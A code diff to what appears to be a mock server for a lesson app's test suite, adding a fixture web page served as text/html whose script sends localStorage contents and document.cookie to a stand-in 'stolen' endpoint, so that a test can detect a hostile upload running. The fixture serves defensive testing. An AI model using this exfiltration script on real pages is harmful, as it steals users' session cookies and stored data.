@@ -39,6 +39,24 @@ function fileResponse(file: StoredFile, headers: Record<string, string> = {}, wi
 /** Documents may be fetched from the app's own origin. */
 const CROSS_ORIGIN = { 'Access-Control-Allow-Origin': '*' };
 
+/**
+ * A lesson document that is a web page, as a hostile upload would be: its address ends in
+ * ".html", it is served as text/html, and its script sends whatever the page's storage holds to
+ * `STOLEN_DOCUMENT_DATA`. A lesson points to it through a fault that changes the document's
+ * address in an answer.
+ */
+export const WEB_PAGE_DOCUMENT = `${FILES_ORIGIN}pages/lesson.html`;
+/** Where that page's script sends what it read; any request here means it ran. */
+export const STOLEN_DOCUMENT_DATA = `${FILES_ORIGIN}pages/stolen`;
+
+const WEB_PAGE = new TextEncoder().encode(
+  '<!doctype html><html lang="ar"><head><meta charset="utf-8"><title>ملخص الدرس</title></head>' +
+    '<body><h1>ملخص الدرس</h1><script>' +
+    `fetch(${JSON.stringify(STOLEN_DOCUMENT_DATA)} + '?' + new URLSearchParams(` +
+    'Object.entries(localStorage).concat([["cookie", document.cookie]])), { mode: "no-cors" });' +
+    '</script></body></html>',
+);
+
 export const fileHandlers = [
   route('GET', 'uploads/:id', (ctx) => {
     const file = db.files.get(ctx.params.id);
@@ -68,6 +86,12 @@ export const fileHandlers = [
       });
     }
     return fileResponse(file, CROSS_ORIGIN, ctx.query.length !== 'none');
+  }),
+
+  route('GET', WEB_PAGE_DOCUMENT, () => {
+    return new HttpResponse(WEB_PAGE, {
+      headers: { 'Content-Type': 'text/html; charset=utf-8', ...CROSS_ORIGIN },
+    });
   }),
 
   route(
